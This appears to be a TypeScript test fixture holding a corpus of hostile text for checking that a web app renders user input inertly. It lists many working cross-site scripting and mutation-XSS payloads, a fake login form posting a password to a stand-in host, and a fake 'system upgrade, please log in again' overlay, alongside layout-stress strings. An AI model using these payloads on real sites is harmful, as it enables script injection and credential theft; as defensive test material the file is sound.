// Outside text written to break a page that treats it as anything but text. Every script in it sets
// `__hostileRan` (on the page, or on its parent from a frame) and opens a dialog, so that a run is
// seen whichever way it happened.

const RUN = 'window.__hostileRan=1;alert(1)'
/**
 * Used inside the srcdoc frames. Such a frame has a window of its own, so a flag set there would
 * not be on the page's window; a srcdoc document normally has the page's origin, which is what
 * lets it reach parent. The string must stay free of double quotes, because it stands inside a
 * double-quoted srcdoc attribute, where a quote would end the value early and leave a vector that
 * tests nothing.
 */
const PARENT_RUN = 'parent.__hostileRan=1;parent.alert(1)'

/**
 * The two halves part ways: the text goes to the server through CORPUS, while the kind stays in
 * the tests, where it labels a look at the screen. A finding then names the vector instead of
 * quoting a long string.
 */
export interface HostileText {
  /** The class of vector it stands for. */
  kind: string
  text: string
}

/**
 * Position matters as well as content: the tests pair entry k with CORPUS[k], and registration
 * reaches it by invitation code 10001 + k. New entries can be added, but the team test needs at
 * least as many member boxes as there are texts. Inside unquoted attributes the script must have
 * no space or closing angle bracket, since either would end the value. The two very long texts are
 * both 3000 characters: the run of W has no place to break, while the Chinese one can wrap between
 * characters.
 */
export const HOSTILE: HostileText[] = [
  { kind: 'script tag', text: `<script>${RUN}</script>脚本` },
  { kind: 'script, upper case and split', text: `<ScRiPt >${RUN}</sCrIpT ><scr<script>ipt>${RUN}</script>` },
  { kind: 'event handler on an image', text: `<img src=x onerror="${RUN}">` },
  { kind: 'attribute break-out', text: `"><img src=x onerror=${RUN}>'"><svg/onload=${RUN}>` },
  {
    kind: 'handlers on many tags',
    text: `<body onload=${RUN}><details open ontoggle=${RUN}><input autofocus onfocus=${RUN}>`,
  },
  {
    kind: 'media error handlers',
    text: `<video><source onerror="${RUN}"></video><audio src=x onerror=${RUN}>`,
  },
  { kind: 'javascript: link', text: `<a href="javascript:${RUN}">点我领取奖励</a>` },
  {
    kind: 'javascript: link, encoded',
    text: `<a href="&#106;ava&#x09;script&colon;${RUN}">编码链接</a> javascript:${RUN}`,
  },
  {
    kind: 'data: link',
    text: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a>',
  },
  {
    kind: 'svg',
    text: `<svg onload="${RUN}"><script>${RUN}</script><animate onbegin="${RUN}" attributeName=x dur=1s /></svg>`,
  },
  {
    kind: 'svg foreign object',
    text: `<svg><foreignObject><iframe srcdoc="<script>${PARENT_RUN}</script>"></iframe></foreignObject></svg>`,
  },
  {
    kind: 'mathml',
    text: `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">数学</maction></math>`,
  },
  {
    kind: 'iframe srcdoc',
    text: `<iframe srcdoc="<script>${PARENT_RUN}</script>" width=400 height=400></iframe>`,
  },
  {
    kind: 'object and embed',
    text: `<object data="javascript:${RUN}"></object><embed src="data:text/html,<script>${RUN}</script>">`,
  },
  { kind: 'base', text: '<base href="https://example.com/"><a href="steal">相对链接</a>' },
  { kind: 'meta refresh', text: '<meta http-equiv="refresh" content="0;url=https://example.com/">即将跳转' },
  { kind: 'meta policy', text: `<meta http-equiv="Content-Security-Policy" content="script-src *">` },
  {
    kind: 'form',
    text: '<form action="https://example.com/collect" method="post"><input type="password" name="pwd" placeholder="请输入登录密码"><button>提交验证</button></form>',
  },
  {
    kind: 'style overlay',
    text: '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.9);color:#fff">系统升级，请重新登录</div>',
  },
  {
    kind: 'style sheet',
    text: '<style>*{display:none!important}body{background:red}</style><link rel=stylesheet href=https://example.com/x.css>',
  },
  {
    kind: 'style escape',
    text: '<div style="position:f\\69xed;inset:0;z-index:99999;background:blue">转义的浮层</div>',
  },
  {
    kind: 'mXSS: noscript',
    text: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  },
  {
    kind: 'mXSS: math and style',
    text: `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`,
  },
  {
    kind: 'mXSS: nested forms',
    text: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  },
  {
    kind: 'mXSS: svg and comments',
    text: `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>"><!--><img src=x onerror=${RUN}>-->`,
  },
  { kind: 'broken markup', text: `<<img src=x onerror=${RUN}//<</div></td></table></body></html><p` },
  { kind: 'template injection', text: `{{constructor.constructor('${RUN}')()}}\${alert(1)}<%= 7*7 %>` },
  {
    kind: 'entities and escapes',
    text: '&lt;script&gt;alert(1)&lt;/script&gt; %3Cscript%3E \\u003cscript\\u003e',
  },
  { kind: 'popover', text: '<div popover id=pop>弹出层</div><button popovertarget=pop>打开</button>' },
  { kind: 'very long word', text: 'W'.repeat(3000) },
  { kind: 'very long text', text: '很长的文字'.repeat(600) },
  { kind: 'long address', text: `https://example.com/${'a/'.repeat(400)}?q=${'x'.repeat(400)}` },
  { kind: 'many lines', text: Array.from({ length: 60 }, (_, i) => `第${i + 1}行`).join('\n') },
  { kind: 'right-to-left override', text: '\u202Egnp.exe\u202C 订单\u202E123\u202C \u200F\u200Eرموز عربية' },
  // A few marks to a letter: with a font that lacks them each one draws as a box, which more would
  // turn into one glyph wider than any column.
  {
    kind: 'stacked marks',
    text: 'Z\u0351\u036b\u0343A\u0334\u0335\u031cL\u0368\u0346G\u0313\u036bO\u0300\u0301'.repeat(40),
  },
  { kind: 'control and zero-width characters', text: 'a\u0000b\u0008c\u200Bd\u2028e\u2029f\uFEFFg\u00ADh' },
  { kind: 'emoji runs', text: '👨‍👩‍👧‍👦🏳️‍🌈'.repeat(120) },
]

/** The texts alone, as the stand-in takes them. */
export const CORPUS: string[] = HOSTILE.map((h) => h.text)
